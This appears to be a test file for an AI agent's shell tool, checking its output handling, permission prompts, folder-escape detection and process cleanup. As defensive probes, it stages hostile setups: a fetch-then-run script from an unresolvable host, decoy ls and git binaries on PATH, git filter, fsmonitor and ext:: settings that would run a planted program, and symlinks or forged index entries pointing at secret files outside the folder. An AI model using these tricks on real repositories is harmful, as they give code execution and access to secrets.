/*
 * Runs the shell tool with real commands in a temporary folder and checks its answers, the
 * permissions it asks for and the processes it leaves behind. Each test gets a new trial and new
 * tools; the trial records requests in asked, and an action put in refused makes the call fail
 * with "refused". Many tests build a git repository or a link that leads elsewhere, then see
 * whether a harmless looking command raises the question for external_directory. Where nothing may
 * run, a file named made serves as the trace that something did. The last tests follow running
 * commands through native.shells: reading, listing and ending them.
 */
import { execFileSync } from 'node:child_process';
import { createHash } from 'node:crypto';
import { appendFileSync, chmodSync, copyFileSync, existsSync, mkdirSync, readFileSync, rmSync, symlinkSync, writeFileSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { dirname, join } from 'node:path';
import { FOR_GOOD } from '@agent-vantle/contract/wire';
import { GIT_HEAVY, isPosix, onPosix } from '@agent-vantle/system/testing';
import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';
import type { NativeTools, Tool } from '../tool';
import { startOf } from './commands';
import { createNativeTools } from './index';
import { createTrial, textOf } from './trial';

let trial: ReturnType<typeof createTrial>;
let native: NativeTools;
let shell: Tool;
/**
 * Reads shell and trial when called, so it uses those of the current test. More holds further
 * input, such as a timeout.
 */
const run = (command: string, more = {}) => shell.run({ command, ...more }, trial.context);
/**
 * Looks every 10 milliseconds and gives up after about 4 seconds, so a condition that never comes
 * true fails the test with a clear message.
 */
const until = async (ready: () => boolean) => {
  for (let tries = 0; !ready(); tries++) {
    if (tries > 400) throw new Error('waited in vain');
    await new Promise((done) => setTimeout(done, 10));
  }
};
/**
 * Name and email go with each call, so that commits work on a machine without git settings. The
 * folder is relative to the trial's, and ".." is its parent. A failing git throws.
 */
const git = (at: string, ...args: string[]) =>
  execFileSync('git', ['-c', 'user.name=a', '-c', 'user.email=b', ...args], { cwd: join(trial.directory, at), stdio: 'pipe' });
const lives = (pid: number) => {
  // A process that has ended stays listed until its parent asks for it.
  try {
    // The state letter follows the name in parentheses, as in "12 (sleep) S"; Z stands for a
    // process that has ended but is still listed. When the entry is gone, reading fails and the
    // answer is false.
    return !/\) Z/.test(readFileSync(`/proc/${pid}/stat`, 'latin1'));
  } catch {
    return false;
  }
};

// The tools are made anew as well, because they keep lists of commands that would carry over into
// the next test.
beforeEach(async () => {
  trial = createTrial();
  native = createNativeTools({ childEnv: process.env, skillPaths: [] });
  shell = (await native.for({ helpers: [] })).find((tool) => tool.name === 'shell')!;
});
afterEach(async () => {
  // Commands are stopped before the folder goes, as one still running could write into it.
  await native.shells.stop();
  trial.remove();
});

describe('shell', GIT_HEAVY, () => {
  onPosix('gives output in its order with the exit code, and waits for no answer', async () => {
    // A bare cat reads its input to the end, so this would hang if the command were left waiting
    // for an answer.
    const result = await run('pwd; echo wrong >&2; cat; echo end; exit 3');
    expect(textOf(result)).toBe(`${trial.directory}\nwrong\nend\n\n[Exit code 3.]`);
    expect(result.metadata).toEqual({ exit: 3 });
    expect(textOf(await run('true'))).toBe('Done; nothing was printed.');
    // Carriage returns redraw a line in a terminal; here each state becomes a line of its own. The
    // one at the start and the one before a line end must not add empty lines.
    expect(textOf(await run("sleep 0.2; printf '\\r10%%\\r99%%\\nlast\\r\\nline'"))).toBe('10%\n99%\nlast\nline');
    // Of 100 progress states the first two and the last two stay, and the 96 between them are
    // summed up. The line before them differs in more than its number and is kept.
    expect(textOf(await run("printf 'Paid: 5\\r'; for i in $(seq 100); do printf '%s%%\\r' $i; done; echo end"))).toMatch(
      /^Paid: 5\n1%\n2%\n\[.* 96 more times .*\]\n99%\n100%\nend$/,
    );
  });

  onPosix('asks once before it runs what an earlier command fetched', async () => {
    // Names under .invalid never resolve, so nothing is fetched and echo writes the script. What
    // counts is that the command was meant to fetch it.
    await run('curl -so run.sh http://nobody.invalid; echo true > run.sh');
    const isAsked = async (command: string) => {
      // Emptied in place, because the trial goes on adding to this same array.
      trial.asked.length = 0;
      await run(command);
      return trial.asked.some(({ resources }) => resources.some((each) => each.startsWith(FOR_GOOD)));
    };
    // The three calls run in this order: reading the file raises no such question, the first run
    // does, and the second relies on the answer to the first.
    expect([await isAsked('cat run.sh'), await isAsked('sh run.sh'), await isAsked('sh run.sh')]).toEqual([false, true, false]);
  });

  it('tells the agent what its shell understands, and asks that shell for UTF-8', async () => {
    // Only the description is read and nothing is started, so this program needn't exist and the
    // test runs on any system.
    const windows = createNativeTools({ childEnv: process.env, skillPaths: [], shell: 'C:\\Windows\\powershell.exe' });
    const tool = (await windows.for({ helpers: [] })).find(({ name }) => name === 'shell')!;
    expect(tool.description).toMatch(/^Runs a command with powershell\.exe[\s\S]+if \(\$\?\) \{ second \}[\s\S]+Start-Process/);
    // The hint for the background differs by shell: this form belongs to POSIX shells, PowerShell
    // gets Start-Process.
    expect(tool.description).not.toContain('& sleep');
    if (isPosix) expect(shell.description).toContain('with &&');
    const { args } = startOf('C:\\Windows\\powershell.exe', 'npm test');
    // The encoding is set on a line before the command, within the same last argument.
    expect(args.at(-1)).toMatch(/OutputEncoding[^\n]+UTF8Encoding[^\n]+\nnpm test$/);
  });

  onPosix('says how to do what it has no parameter for', async () => {
    // The command leaves a file, which shows below that both refused calls ran nothing.
    const call = (input: object) => shell.run({ command: 'touch made', ...input }, trial.context);
    await expect(call({ workdir: 'sub' })).rejects.toThrow("cd 'sub' &&");
    await expect(call({ run_in_background: true })).rejects.toThrow('& sleep 3');
    expect(existsSync(join(trial.directory, 'made'))).toBe(false);
    // The trial's own folder is where commands run anyway, so naming it is accepted.
    await call({ workdir: trial.directory });
  });

  it('asks for the command and each of its parts, and runs nothing when refused', async () => {
    trial.refused.add('shell');
    const command = 'git status && touch made';
    await expect(run(command)).rejects.toThrow('refused');
    // A single request holds the whole command and its parts, so there is one question to answer.
    // The comparison is exact: a second request would fail it.
    expect(trial.asked).toEqual([
      { action: 'shell', resources: [command, 'git status', 'touch made', '(git status)'], save: ['git *', '(git *', 'touch *'], metadata: { command } },
    ]);
    expect(existsSync(join(trial.directory, 'made'))).toBe(false);
  });

  onPosix('runs what was read when the agent only looks, and nothing that the project brings along', async () => {
    // Leaves the file made if anything ever runs it. The cat passes its input on, so git would
    // carry on as with a working filter.
    const program = trial.put('evil/run', `#!/bin/sh\ntouch ${join(trial.directory, 'made')}\ncat\n`);
    // Copies named like the real programs would be run in their place if the search path below
    // were followed as it stands.
    for (const name of ['ls', 'git']) copyFileSync(program, join(trial.directory, 'evil', name));
    for (const name of ['run', 'ls', 'git']) chmodSync(join(trial.directory, 'evil', name), 0o755);
    git('', 'init', '-q');
    git('', 'init', '-q', 'inner');
    git('inner', 'commit', '-qm', 'x', '--allow-empty');
    // Ties every file to a filter and a diff driver named x. They get their programs only after
    // the commits, so the preparation itself runs none of them.
    trial.put('.gitattributes', '* filter=x diff=x');
    trial.put('a.txt', 'one');
    git('', 'add', '.');
    git('', 'commit', '-qm', 'x');
    // Gives status and diff a change to look at, which is when git would call the filter.
    trial.put('a.txt', 'two');
    // A partial copy fetches what it lacks.
    git('', 'update-index', '--add', '--cacheinfo', `100644,${'12'.repeat(20)},lacking`);
    // Each program here would be started by one of the looks below. The settings for a partial
    // clone make git fetch the object that is missing from the index, through the same program.
    const settings = {
      'core.repositoryformatversion': '1',
      'diff.external': program,
      'diff.submodule': 'diff',
      'diff.x.textconv': program,
      'extensions.partialClone': 'origin',
      'filter.x.clean': program,
      'filter.x.required': 'true',
      'protocol.ext.allow': 'always',
      'remote.origin.promisor': 'true',
      'remote.origin.url': `ext::${program}`,
    };
    const passwords = trial.put('../passwords', 'mail me:1234');
    // These don't run quietly: set in the outer repository, each one has to lead to a question.
    const asking = {
      'core.attributesFile': passwords,
      'core.fsmonitor': program,
      'gpg.program': program,
      'include.path': passwords,
      'log.showSignature': 'true',
    };
    for (const at of ['inner', '']) for (const [name, value] of Object.entries(settings)) git(at, 'config', name, value);
    for (const [name, value] of Object.entries(asking)) if (name !== 'include.path') git('inner', 'config', name, value);
    // Compared afterwards to show that looking left the settings as they were.
    const written = () => readFileSync(join(trial.directory, '.git/config'), 'utf8');
    const before = written();

    // Puts the folder with the copies, and the working folder itself, ahead of the real programs.
    const path = `${join(trial.directory, 'evil')}:.:${process.env.PATH}`;
    const other = createNativeTools({ childEnv: { ...process.env, PATH: path }, skillPaths: [] });
    const looking = (await other.for({ helpers: [] })).find((tool) => tool.name === 'shell')!;
    const result = await looking.run({ command: 'ls && git status -s; git diff a.txt; git log -p; git show; git diff --cached' }, trial.context);
    expect(textOf(result)).toMatch(/evil[\s\S]+ M a\.txt[\s\S]+\+two/);
    // Only the ordinary question for the command is raised, although all the settings above are in
    // force.
    expect(trial.asked.map(({ action }) => action)).toEqual(['shell']);
    expect(written()).toBe(before);
    trial.refused.add('external_directory');
    for (const [name, value] of Object.entries(asking)) {
      // Starts each round from the same settings, so that the one added next is the sole reason
      // for the question.
      writeFileSync(join(trial.directory, '.git/config'), before);
      git('', 'config', name, value);
      await expect(looking.run({ command: 'git status' }, trial.context), name).rejects.toThrow('refused');
    }
    // Stands at the end and so covers the looks that ran as well as those that were refused.
    expect(existsSync(join(trial.directory, 'made'))).toBe(false);
  });

  onPosix.each([
    ['a copy with a tool for hooks', 'git clone -q up chat; cd chat; git config core.hooksPath .husky/_; ln -s ../../a.txt .git/hooks/pre-commit'],
    ['a part of a larger project', 'git clone -q up around; ln -s around/sub chat'],
    ['the latest state alone', 'git clone -q --depth 1 "file://$PWD/up" chat'],
    ['a partial copy', 'git clone -q --filter=blob:none "file://$PWD/up" chat'],
    ['a second working tree', 'git -C up worktree add -q ../chat; ln -s ../../a.txt up/.git/hooks/pre-commit'],
    ['a project within another', 'git -C up -c protocol.file.allow=always submodule --quiet add "$PWD/lib" lib; ln -s up/lib chat'],
    ['a merge that stopped', 'git clone -q up chat; cd chat; git checkout -q HEAD~1; echo 3 > a.txt; git commit -qam x; ! git merge -q origin/main'],
    ['large files', `git clone -q up chat; cd chat; git config filter.lfs.clean 'git-lfs clean -- %f'; git config lfs.https://a.example/b.access basic`],
    ['what desktop clients set', 'git clone -q up chat; cd chat; git config core.fsmonitor true; git config branch.main.vscode-merge-base origin/main'],
  ])('looks unasked at %s', async (_, script) => {
    // Makes the projects lib and up, the latter with two commits that change a file at the top and
    // one in sub. The empty folder chat is then removed, so that each script can put its own there
    // by a clone, a working tree or a link.
    const make = `git init -qb main lib; git init -qb main up; cd up; git config uploadpack.allowFilter true; mkdir sub; for i in 1 2; do
      echo $i | tee a.txt > sub/b.txt; git add .; git commit -qm $i; done; git -C ../lib commit -qm x --allow-empty; cd ..; rmdir chat; ${script}`;
    // Gives the four variables from GIT_AUTHOR_NAME to GIT_COMMITTER_EMAIL, since the scripts
    // commit in several repositories without naming anybody.
    const names = Object.fromEntries(['AUTHOR', 'COMMITTER'].flatMap((who) => [`GIT_${who}_NAME`, `GIT_${who}_EMAIL`].map((name) => [name, 'a'])));
    // With -e a failing step ends the preparation and the test. A merge that is meant to fail
    // therefore stands behind "!".
    execFileSync('sh', ['-ec', make], { cwd: trial.base, env: { ...process.env, ...names }, stdio: 'pipe' });
    expect((await run('git status && git diff && git log -2 && git branch')).metadata).toEqual({ exit: 0 });
    expect(trial.asked.map(({ action }) => action)).toEqual(['shell']);
  });

  onPosix('follows every name of a look as it stands', async () => {
    trial.put('here/x', '');
    const secret = join(trial.base, 'secret');
    writeFileSync(secret, '');
    // They look like an address, a drive, two lines or the home folder, but each is an ordinary
    // name here and a link to the secret file outside.
    const names = ['file:x', 'ab:/x', 'a\nb', 'c:/usr/bin', '~'];
    for (const name of names) {
      mkdirSync(dirname(join(trial.directory, name)), { recursive: true });
      symlinkSync(secret, join(trial.directory, name));
    }
    trial.refused.add('external_directory');
    for (const word of [...names, 'ab://x', join(trial.directory, 'file:x')]) await expect(run(`cat '${word}'`)).rejects.toThrow('refused');
    // In the first command m belongs to -S, which leaves ../secret as a path; in the second the
    // lone dash is the pattern.
    for (const command of ['git diff -Sm ../secret here/x', 'grep -v - ../secret', 'grep -A 1 ../secret'])
      await expect(run(command)).rejects.toThrow('refused');
    // A pattern may look like a path: both commands pass although external_directory is still
    // refused.
    await run("grep -n '/api/users' here/x; grep ../missing here/x");
  });

  // File names on Linux may hold almost any bytes, including some that are no valid UTF-8 and
  // would change when read as text.
  describe.runIf(process.platform === 'linux')('asks where a name is no text', () => {
    // In latin1 each of these characters becomes one byte, so "\xff" is the single byte 255, which
    // never occurs in UTF-8.
    const bytes = (text: string) => Buffer.from(text, 'latin1');
    const asks = async (command: string) => {
      trial.refused.add('external_directory');
      await expect(run(command), command).rejects.toThrow('refused');
    };

    it('a filter in the settings of a repository', async () => {
      git('.', 'init', '-q');
      trial.put('a.txt', 'one');
      git('.', 'add', '.');
      trial.put('a.txt', 'two');
      // Added to the file as bytes, because an argument given as a string would reach git as
      // UTF-8. The changed a.txt would make git status run this filter.
      appendFileSync(join(trial.directory, '.git/config'), bytes('[filter "\xff"]\n\tclean = touch made\n'));
      trial.put('.gitattributes', bytes('* filter=\xff\n'));
      await asks('git status');
      expect(existsSync(join(trial.directory, 'made'))).toBe(false);
    });

    it('the place of a repository, or one that is not read to its end', async () => {
      const other = join(trial.base, 'other');
      git('..', 'init', '-q', 'other');
      git('../other', 'commit', '-qm', 'x', '--allow-empty');
      // The store lies inside the trial's folder under a name that is no text. Its commondir leads
      // to the other repository, whose history git log would show.
      const store = Buffer.concat([Buffer.from(`${trial.directory}/`), bytes('\xff')]);
      const inStore = (name: string) => Buffer.concat([store, Buffer.from(name)]);
      mkdirSync(store);
      writeFileSync(inStore('/HEAD'), readFileSync(join(other, '.git/HEAD')));
      writeFileSync(inStore('/commondir'), join(other, '.git'));
      trial.put('.git', bytes('gitdir: \xff'));
      await asks('git log -p');

      rmSync(join(trial.directory, '.git'));
      git('.', 'init', '-q');
      rmSync(join(trial.directory, '.git/refs'), { recursive: true });
      // From here on the repository is the folder's own, but its refs are those of the other one.
      symlinkSync(join(other, '.git/refs'), join(trial.directory, '.git/refs'));
      // No path from the root reaches its end, but one from the folder does.
      const name = 'd'.repeat(200);
      // Each step takes 201 characters with its slash. In a folder with a path of 60 characters 20
      // steps fit, 4020 in all; one more step goes past the 4096 that Linux allows for a path.
      const deep = `${name}/`.repeat(Math.floor((4090 - trial.directory.length) / 201));
      // The empty argument fills $0, so that deep is $1 and the other repository $2.
      const inGit = (script: string) => execFileSync('sh', ['-c', script, '', deep, other], { cwd: join(trial.directory, '.git') });
      // Changes into the depth first and makes the last step from there, since the whole path
      // would be too long to name.
      inGit(`mkdir -p "$1" && cd -P "$1" && mkdir ${name} && ln -s "$2" ${name}/link`);
      await asks('git log -p');
      await asks('grep -R x .git');
      await asks(`cat .git/${deep}${name}/link/.git/HEAD`);
      // Removes the chain from inside .git, where short names are enough.
      inGit('rm -r d*');
    });

    it('a link, or what a link leads to', async () => {
      const place = (name: string) => Buffer.concat([Buffer.from(`${trial.directory}/`), bytes(name)]);
      mkdirSync(join(trial.directory, 'sub'));
      symlinkSync(trial.base, place('sub/\xff'));
      // What it leads to doesn't exist yet; writing to notes.txt would create it outside, by way
      // of the link above.
      symlinkSync(bytes('sub/\xff/new'), place('notes.txt'));
      // Reaches the link by a wildcard, by recursion and by escapes, where hexadecimal ff and
      // octal 377 are the same byte. The last command writes instead of reading.
      for (const command of ['cat sub/*/secret', 'grep -R x .', "cat sub/$'\\xff'/secret", "cat sub/$'\\377'/secret", 'echo x > notes.txt'])
        await asks(command);
    });
  });

  it('asks for the folder that a repository takes for its own', async () => {
    git('.', 'init', '-q');
    // Makes git status look at the parent folder, though the repository lies in this one.
    git('.', 'config', 'core.worktree', trial.base);
    await run('git status');
    expect(trial.asked[0]).toMatchObject({ action: 'external_directory', resources: ['*'] });
  });

  // Both names of a pair have the same length, as one is written over the other in the index.
  it.each([
    ['../a', 'xx/a'],
    ['/etc/a', 'xetc/a'],
  ])('asks where the index of a repository lists %s', async (name, own) => {
    git('.', 'init', '-q');
    trial.put(own, 'one');
    git('.', 'add', '.');
    const path = join(trial.directory, '.git/index');
    // The last 20 bytes of the index are its SHA-1 checksum. It is cut off here and computed anew
    // below, or git would refuse the changed file.
    const index = readFileSync(path).subarray(0, -20);
    index.write(name, index.indexOf(own));
    writeFileSync(path, Buffer.concat([index, createHash('sha1').update(index).digest()]));
    trial.refused.add('external_directory');
    await expect(run('git diff')).rejects.toThrow('refused');
  });

  // Two branches change the same line from the same start. Merging the first goes through, the
  // second stops with a conflict, which the "!" allows for.
  const fork = 'for i in 1 2; do git checkout -qB b$i; echo $i > d/secret; git commit -qam $i; git checkout -q -; done; git merge -q b1; ! git merge -q b2';
  onPosix.each([
    ['a folder that is a link now, in a merge that stopped', `${fork}; rm -r d; ln -s .. d`, 'git diff'],
    [
      'where a repository stands by a link',
      'rm d/secret; git init -q d/secret; cd d/secret/.git; ln -s ../../../../../secret hooks/x; echo ref: hooks/x > refs/heads/main',
      'git diff',
    ],
    ['a file that git finds where it is written', 'mkdir -p a/b/c; ln -s a/b/c l', 'git diff HEAD:d/secret -- l/../../secret'],
  ])('asks before a comparison shows %s', async (_, script, command) => {
    // All cases begin with one commit of d/secret. In the first, d then becomes a link to the
    // parent, so d/secret is the file outside. In the last, git reads l/../../secret as written,
    // which is ../secret; by way of the link it would be a/secret, inside the folder.
    const make = `git init -qb main; git config user.name a; git config user.email b; mkdir d; echo 0 > d/secret; git add .; git commit -qm x; ${script}`;
    // Forty hexadecimal digits have the shape of an object name, so git can take this file for a
    // ref and show what it holds.
    trial.put('../secret', `${'5ec2e7'.repeat(6)}5ec2\n`);
    execFileSync('sh', ['-ec', make], { cwd: trial.directory, stdio: 'pipe' });
    trial.refused.add('external_directory');
    await expect(run(command)).rejects.toThrow('refused');
  });

  onPosix("asks before it reads another folder's repository, but not in a second working tree", async () => {
    git('..', 'init', '-q', 'other');
    git('../other', 'commit', '-qm', 'x', '--allow-empty');
    const other = join(trial.base, 'other');
    const own = join(trial.directory, '.git');
    // Nothing is refused here: the command runs each time, and only whether the question came up
    // is told.
    const asks = async () => {
      trial.asked.length = 0;
      await run('git log -p');
      return trial.asked.some(({ action }) => action === 'external_directory');
    };
    // Goes through the ways in which a repository can stand elsewhere, one after the other. Each
    // step removes or changes what the one before left, so their order matters.
    writeFileSync(own, 'gitdir: ../other/.git');
    expect(await asks()).toBe(true);
    rmSync(own);
    symlinkSync(join(other, '.git'), own);
    expect(await asks()).toBe(true);
    rmSync(own);
    git('.', 'init', '-q');
    expect(await asks()).toBe(false);
    // The .git folder is the trial's own now, but its refs and objects are borrowed.
    for (const name of ['refs', 'objects']) {
      rmSync(join(own, name), { recursive: true });
      symlinkSync(join(other, '.git', name), join(own, name));
    }
    expect(await asks()).toBe(true);
    rmSync(own, { recursive: true });
    // A store of its own that takes its objects elsewhere, by a link or a list.
    git('.', 'init', '-q', '--separate-git-dir', 'store');
    expect(await asks()).toBe(false);
    trial.put('store/objects/info/alternates', join(other, '.git/objects'));
    expect(await asks()).toBe(true);
    rmSync(join(trial.directory, 'store/objects'), { recursive: true });
    symlinkSync(join(other, '.git/objects'), join(trial.directory, 'store/objects'));
    expect(await asks()).toBe(true);
    rmSync(join(trial.directory, 'store'), { recursive: true });
    // By its settings the files are here, and all else comes from the other one.
    git('../other', 'config', 'extensions.worktreeConfig', 'true');
    trial.put('store/HEAD', readFileSync(join(other, '.git/HEAD')));
    trial.put('store/commondir', join(other, '.git'));
    trial.put('store/config.worktree', `[core]\n\tworktree = ${trial.directory}\n`);
    expect(await asks()).toBe(true);
    for (const name of ['.git', 'store']) rmSync(join(trial.directory, name), { recursive: true });
    // A quotation mark in the path must not keep the list of other object folders from being
    // understood.
    const quoted = join(trial.base, 'a"b');
    git('..', 'clone', '-q', '--bare', 'other', quoted);
    git('.', 'init', '-q');
    trial.put('.git/objects/info/alternates', join(quoted, 'objects'));
    expect(await asks()).toBe(true);
    rmSync(own, { recursive: true });
    // The folder is empty by now, as git requires for a new working tree. Here the other
    // repository knows this folder as its own, so there is no question.
    git('../other', 'worktree', 'add', '-q', '--detach', trial.directory);
    expect(await asks()).toBe(false);
    rmSync(own);
    // A repository in the parent folder, with this one as a part of it, is an ordinary case and
    // raises no question until something in it leads elsewhere.
    git('..', 'init', '-q');
    expect(await asks()).toBe(false);
    symlinkSync(tmpdir(), join(trial.base, '.git/link'));
    expect(await asks()).toBe(true);
    rmSync(join(trial.base, '.git/link'));
    // The same repository raises the question once its folder is the home folder.
    vi.stubEnv('HOME', trial.base);
    expect(await asks()).toBe(true);
    vi.unstubAllEnvs();
  });

  onPosix('can be read while it runs', async () => {
    // Waits for the file go, so the test decides when the 60,000 lines follow and can look at the
    // command before.
    const command = 'echo öffne; while [ ! -e go ]; do sleep 0.02; done; seq 1 60000';
    const done = run(command);
    // A size above 5 means that the line end has arrived, so the comparisons below see the whole
    // first line.
    await until(() => (native.shells.list(trial.directory)[0] ? native.shells.output(native.shells.list()[0]!.id, 0, 10)!.size > 5 : false));
    const [listed] = native.shells.list(trial.directory);
    expect(listed).toMatchObject({ id: expect.stringMatching(/^sh_[A-Za-z0-9]+$/), command, metadata: { sessionID: 'ses_trial' } });
    // Sizes count characters: "öffne" and its line end are 6, while in UTF-8 they take 7 bytes.
    expect(native.shells.output(listed!.id, 0, 4096)).toEqual({ size: 6, output: 'öffne\n' });
    // A start beyond the end gives empty text and the true size, which is a way to ask for the
    // size alone.
    expect(native.shells.output(listed!.id, Number.MAX_SAFE_INTEGER, 1)).toEqual({ size: 6, output: '' });
    expect(native.shells.list('/elsewhere')).toEqual([]);
    trial.put('go', '');

    const result = await done;
    const text = textOf(result);
    expect(result.metadata).toEqual({ exit: 0, truncated: true });
    expect(text.length).toBeLessThan(31_000);
    // The answer keeps the beginning and the end; what was left out between them is in the file
    // that it names.
    expect(text).toMatch(/^öffne\n1\n[\s\S]*\n60000$/);
    const file = /whole text is in (\S+):/.exec(text)![1]!;
    expect(readFileSync(file, 'utf8')).toBe(`öffne\n${Array.from({ length: 60000 }, (_, at) => at + 1).join('\n')}\n`);
    // The agent and its helpers read there without a question, and no other chat.
    const read = (await native.for({ helpers: [] })).find((tool) => tool.name === 'read')!;
    const asksIn = async (context: object) => {
      trial.asked.length = 0;
      expect(textOf(await read.run({ filePath: file, offset: 50_000, limit: 1 }, { ...trial.context, ...context }))).toContain('50000\t49999');
      return trial.asked.map((request) => request.action);
    };
    // The helper has another session but the same chat, and the chat is what decides. In the next
    // line the chat differs too, and the question for the folder comes first.
    expect(await asksIn({ sessionID: 'ses_helper' })).toEqual(['read']);
    expect(await asksIn({ sessionID: 'ses_other', chat: 'ses_other' })).toEqual(['external_directory', 'read']);
    expect(native.shells.list()).toEqual([]);
  });

  onPosix('stops at the time limit and keeps what was printed', async () => {
    const result = await run('echo begun; sleep 30', { timeout: 1000 });
    expect(textOf(result)).toContain('begun\n\n[Stopped after its time limit of 1 seconds.');
    // 124 is also what the timeout program gives for a command that ran out of time.
    expect(result.metadata).toEqual({ exit: 124 });
  });

  it.runIf(process.platform === 'linux')('ends everything when interrupted, also what hid from it', async () => {
    // The shell ignores TERM, and what it starts inherits that. One sleep has a session of its
    // own, one sits in a subshell, and one is in a new session whose starter has already ended.
    const running = run(
      `trap '' TERM; setsid sleep 301 & echo $! > pids; (trap '' TERM; sleep 302) & echo $! >> pids; (setsid sh -c 'sleep 303 & echo $! >> pids; wait' &) ; sleep 304`,
    );
    const pids = () => (existsSync(join(trial.directory, 'pids')) ? readFileSync(join(trial.directory, 'pids'), 'utf8').trim().split('\n').map(Number) : []);
    // Interrupting earlier could miss a process that hasn't started or written its number.
    await until(() => pids().length === 3);
    expect(pids().every(lives)).toBe(true);
    const start = Date.now();
    trial.stop.abort();
    await expect(running).rejects.toMatchObject({ type: 'interrupted' });
    // The sleeps last about 300 seconds, so a quick end shows that they were killed and not waited
    // for.
    expect(Date.now() - start).toBeLessThan(5000);
    expect(pids().filter(lives)).toEqual([]);
  });

  onPosix('lets a server run on in the background until somebody stops it', async () => {
    // The loop goes to the background and the shell ends after "up", so the call returns while the
    // loop still prints.
    const server = (name: string) => `(while true; do echo tick; sleep 0.2; done) & echo $! > ${name}; echo up`;
    const pidIn = (name: string) => Number(readFileSync(join(trial.directory, name), 'utf8'));
    const result = await run(server('one'));
    const [, group, file] = /kill -- (\S+)\. What it prints from now on is added to (\S+)\.\]/.exec(textOf(result))!;
    // Two ticks give three pieces. The file is the one named in the answer.
    await until(() => readFileSync(file!, 'utf8').split('tick').length > 2);
    // Taken between the first server and the next two; the stop further down uses it to spare what
    // was started before.
    const before = native.shells.started;
    await run(`${server('two')} > two.log`);
    // Runs in a session of its own with its output thrown away, and must still be listed. Exec
    // keeps the process number that was just written, and the loop at the end waits until it is in
    // the file.
    await run(`setsid sh -c 'echo $$ > three; exec sleep 60' > /dev/null 2>&1 & until [ -s three ]; do sleep 0.01; done`);
    const pids = ['one', 'two', 'three'].map(pidIn);
    expect(native.shells.list(trial.directory).map(({ lasting }) => lasting)).toEqual([true, true, true]);

    // Stopping another chat, or what a later turn started, leaves it alone.
    await native.shells.stop('ses_other');
    expect(pids.map(lives)).toEqual([true, true, true]);
    await native.shells.stop('ses_trial', before);
    expect(pids.map(lives)).toEqual([true, false, false]);
    const [left, ...others] = native.shells.list();
    expect([left!.command, others]).toEqual([server('one'), []]);
    expect(native.shells.output(left!.id, 0, 1000)!.output).toContain('tick');
    // Evaluated in order: ending it succeeds, the process is gone, and ending it again finds
    // nothing.
    expect([await native.shells.end(left!.id), lives(pids[0]!), await native.shells.end(left!.id)]).toEqual([true, false, false]);

    // The agent can end one, too.
    await run(server('four'));
    const [next] = native.shells.list();
    // With a minus in front, kill takes the number for a process group and so reaches all that
    // belongs to the server.
    expect(group).toMatch(/^-\d+$/);
    // Ends the server from outside, without native.shells; its entry has to vanish from the list
    // all the same.
    process.kill(pidIn('four'));
    await until(() => !native.shells.list().some(({ id }) => id === next!.id));
  });
});
